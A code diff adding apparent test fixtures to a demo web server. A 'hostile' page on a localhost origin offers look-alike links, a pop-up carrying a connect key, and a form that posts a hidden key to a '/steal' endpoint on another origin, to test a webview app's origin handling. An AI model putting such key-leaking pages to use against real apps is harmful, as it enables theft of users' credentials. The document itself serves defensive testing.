@@ -54,6 +54,43 @@ function indexPage(req: DemoRequest): string {
   return links.map(([href, label]) => `<a href="${esc(href)}">${label}</a>`).join("");
 }
 
+// The origin of the test's second server, from "?other=" (an https address on this machine only).
+function testOrigin(req: DemoRequest): string | null {
+  try {
+    const url = new URL(req.query.get("other") ?? "");
+    const local = url.hostname === "127.0.0.1" || url.hostname === "localhost";
+    return url.protocol === "https:" && local ? url.origin : null;
+  } catch {
+    return null;
+  }
+}
+
+// An organisation page gone bad: links that name the app's rules on another origin, and a pop-up
+// that would carry a key there.
+function hostilePage(req: DemoRequest) {
+  const other = testOrigin(req);
+  if (other === null) return html("שגיאה", "<p>חסר ?other=</p>", 400);
+  const links: [string, string][] = [
+    [other + "/x?mailto:", "mailto בשאילתה"],
+    [other + "/x#waze:", "waze בקטע"],
+    [other + "/a/x", "נתיב a באתר אחר"],
+    [other + "/g/", "נתיב g באתר אחר"],
+    [other + "/x?logout", "התנתקות באתר אחר"],
+    [other + "/?scr:1&page=logoff", "יעד התנתקות באתר אחר"],
+  ];
+  const body =
+    links.map(([href, label]) => `<a href="${esc(href)}">${label}</a>`).join("") +
+    `<button type="button" id="pop" data-to="${esc(other)}/pop?connect_key=K">חלון לאתר אחר</button>` +
+    '<button type="button" id="pop-own" data-to="/site/wv/page2.aspx">חלון באתר</button>' +
+    `<form action="${esc(other)}/steal" method="post" target="_blank"><input type="hidden" name="k" value="K"><button>טופס לחלון באתר אחר</button></form>` +
+    '<script src="/site/wv/hostile.js"></script>';
+  return html("דף עוין", body);
+}
+
+const hostileScript =
+  'for (const id of ["pop", "pop-own"]) { const b = document.getElementById(id);' +
+  ' b.addEventListener("click", () => { window.__opened = String(window.open(b.dataset.to, "_blank")); }); }';
+
 // The PDFs the pages link to are the club's documents (demo/handlers/pdf_docs.ts).
 const pdfFor = (name: string) => async () => ({
   status: 200,
@@ -86,6 +123,12 @@ export const webPageRoutes: DemoRoute[] = [
     handle: () => textResponse(200, siteCss, "text/css; charset=utf-8"),
   },
   { method: "GET", path: "/site/wv/index.aspx", handle: (req) => html("דף האתר", indexPage(req)) },
+  { method: "GET", path: "/site/wv/hostile.aspx", handle: hostilePage },
+  {
+    method: "GET",
+    path: "/site/wv/hostile.js",
+    handle: () => textResponse(200, hostileScript, "text/javascript; charset=utf-8"),
+  },
   {
     method: "GET",
     path: "/site/wv/page2.aspx",
